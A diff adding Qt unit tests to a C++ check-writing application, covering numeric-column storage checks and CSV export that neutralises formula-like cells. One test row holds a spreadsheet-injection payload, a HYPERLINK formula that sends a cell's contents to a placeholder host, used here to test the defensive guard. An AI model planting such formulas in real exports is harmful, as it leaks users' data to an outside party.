@@ -134,6 +134,78 @@ private slots:
         QCOMPARE(store.read(keys.at(0)).value()[ClientRecord::amount], QStringLiteral("30.00"));
     }
 
+    // A table whose columns have numeric types (made by another program) is read as it is; a change
+    // whose text such a column would store as a different number is refused, naming the column, and
+    // the record keeps what it held.
+    void numericColumnsRefuseChangesTheyWouldAlter_data()
+    {
+        QTest::addColumn<int>("field");
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("refusal"); // empty: stored as written
+        QTest::newRow("leading zero") << int(ClientRecord::transit) << QStringLiteral("021000021")
+                                      << QStringLiteral("transit (INTEGER) \"021000021\" as \"21000021\"");
+        QTest::newRow("trailing zero") << int(ClientRecord::amount) << QStringLiteral("1.50")
+                                       << QStringLiteral("amount (REAL) \"1.50\" as \"1.5\"");
+        QTest::newRow("exponent") << int(ClientRecord::checknumber) << QStringLiteral("1e3")
+                                  << QStringLiteral("checknumber (NUMERIC) \"1e3\" as \"1000\"");
+        QTest::newRow("digits that stay")
+            << int(ClientRecord::transit) << QStringLiteral("121000021") << QString();
+        QTest::newRow("cents that stay") << int(ClientRecord::amount) << QStringLiteral("1.25") << QString();
+        QTest::newRow("words") << int(ClientRecord::transit) << QStringLiteral("n/a") << QString();
+        QTest::newRow("text column") << int(ClientRecord::account) << QStringLiteral("000123") << QString();
+    }
+    void numericColumnsRefuseChangesTheyWouldAlter()
+    {
+        QFETCH(int, field);
+        QFETCH(QString, text);
+        QFETCH(QString, refusal);
+        QStringList columns;
+        for (const QString& column : ClientRecord::columnNames()) {
+            const QString type = column == QLatin1String("transit")       ? QStringLiteral("INTEGER")
+                                 : column == QLatin1String("amount")      ? QStringLiteral("REAL")
+                                 : column == QLatin1String("checknumber") ? QStringLiteral("NUMERIC")
+                                                                          : QStringLiteral("VARCHAR(50)");
+            columns.append(column + QLatin1Char(' ') + type);
+        }
+        const QTemporaryDir scriptDir;
+        const QString script = scriptDir.filePath(QStringLiteral("numeric.sql"));
+        writeBytes(script,
+                   QStringLiteral("CREATE TABLE checkinformation (%1);\n"
+                                  "INSERT INTO checkinformation (address1, transit, amount, checknumber) "
+                                  "VALUES ('Old', 123456789, 25, 1001);\n")
+                       .arg(columns.join(QStringLiteral(", ")))
+                       .toUtf8());
+        QVERIFY(makeWithSqlite3(path(), script));
+        auto opened = ClientStore::open(path());
+        QVERIFY2(opened, qPrintable(opened.error()));
+        ClientStore& store = *opened.value();
+        const qint64 key = store.keys().value().first();
+        const ClientRecord before = store.read(key).value();
+        QCOMPARE(before[ClientRecord::transit], QStringLiteral("123456789"));
+        QCOMPARE(before[ClientRecord::amount], QStringLiteral("25"));
+
+        QMap<int, QString> change;
+        change.insert(field, text);
+        change.insert(ClientRecord::memo1, QStringLiteral("changed too"));
+        const Status updated = store.update(key, change);
+        ClientRecord inserted;
+        inserted[field] = text;
+        const Result<qint64> added = store.insert(inserted);
+        if (refusal.isEmpty()) {
+            QVERIFY2(updated, qPrintable(updated.error()));
+            QVERIFY2(added, qPrintable(added.error()));
+            QCOMPARE(store.read(key).value()[field], text);
+            QCOMPARE(store.read(added.value()).value()[field], text);
+        } else {
+            QVERIFY(!updated);
+            QVERIFY2(updated.error().contains(refusal), qPrintable(updated.error()));
+            QVERIFY(!added);
+            QVERIFY2(added.error().contains(refusal), qPrintable(added.error()));
+            QCOMPARE(store.read(key).value(), before);
+            QCOMPARE(store.keys().value().size(), 1);
+        }
+    }
+
     void aTableWithoutAllColumnsIsRefusedUntouched()
     {
         QVERIFY(QSqlDatabase::isDriverAvailable(QStringLiteral("QSQLITE")));
@@ -321,6 +393,10 @@ private slots:
         QTest::newRow("bad arguments")
             << QByteArray("sqlite") << QStringList{QStringLiteral("export"), QStringLiteral("--tsv")} << 2
             << QStringLiteral("Usage:");
+        QTest::newRow("file name missing")
+            << QByteArray("sqlite")
+            << QStringList{QStringLiteral("export"), QStringLiteral("--raw"), QStringLiteral("--csv")} << 2
+            << QStringLiteral("Usage: checkwright [--data-dir DIR] export [--csv FILE] [--raw]");
     }
 
     void exportFailures()
@@ -343,6 +419,57 @@ private slots:
         QVERIFY(program.readAllStandardOutput().isEmpty());
         if (database.isEmpty())
             QVERIFY(!QFile::exists(path()));
+    }
+
+    // A value that a spreadsheet would run as a formula is exported with a leading apostrophe, so that
+    // it opens as the text it is; --raw writes every value as stored.
+    void exportGuardsFormulaCells_data()
+    {
+        QTest::addColumn<QString>("value");
+        QTest::addColumn<QByteArray>("guarded");
+        QTest::addColumn<QByteArray>("raw");
+        QTest::newRow("formula") << QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"click\")")
+                                 << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\"")
+                                 << QByteArray("\"=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\"");
+        QTest::newRow("plus") << QStringLiteral("+1+1") << QByteArray("'+1+1") << QByteArray("+1+1");
+        QTest::newRow("minus") << QStringLiteral("-5.00") << QByteArray("'-5.00") << QByteArray("-5.00");
+        QTest::newRow("at") << QStringLiteral("@SUM(A1:A9)") << QByteArray("'@SUM(A1:A9)")
+                            << QByteArray("@SUM(A1:A9)");
+        QTest::newRow("tab") << QStringLiteral("\t=1") << QByteArray("'\t=1") << QByteArray("\"\t=1\"");
+        QTest::newRow("carriage return")
+            << QStringLiteral("\r=1") << QByteArray("\"'\r=1\"") << QByteArray("\"\r=1\"");
+        QTest::newRow("plain text") << QStringLiteral("Jane = Q") << QByteArray("Jane = Q")
+                                    << QByteArray("Jane = Q");
+        QTest::newRow("leading space")
+            << QStringLiteral(" =1") << QByteArray("\" =1\"") << QByteArray("\" =1\"");
+    }
+    void exportGuardsFormulaCells()
+    {
+        QFETCH(QString, value);
+        QFETCH(QByteArray, guarded);
+        QFETCH(QByteArray, raw);
+        {
+            auto opened = ClientStore::open(path());
+            QVERIFY2(opened, qPrintable(opened.error()));
+            ClientRecord record;
+            record[ClientRecord::address1] = value;
+            record[ClientRecord::account] = value;
+            QVERIFY(opened.value()->insert(record));
+        }
+        for (const bool rawCells : {false, true}) {
+            QProcess program;
+            QStringList arguments{QStringLiteral("--data-dir"), m_dir.path(), QStringLiteral("export")};
+            if (rawCells)
+                arguments.append(QStringLiteral("--raw"));
+            program.start(QStringLiteral(CHECKWRIGHT_EXECUTABLE), arguments);
+            QVERIFY(program.waitForFinished(30000));
+            QCOMPARE(program.exitCode(), 0);
+            const QByteArray csv = program.readAllStandardOutput();
+            const QByteArray row = csv.mid(csv.indexOf("\r\n") + 2);
+            const QByteArray cell = rawCells ? raw : guarded;
+            QVERIFY2(row.startsWith(cell + ","), row.constData());
+            QVERIFY2(row.endsWith("," + cell + ",\r\n"), row.constData()); // the account column too
+        }
     }
 
     // A program killed in the middle of a stream of saves leaves a sound database that holds every
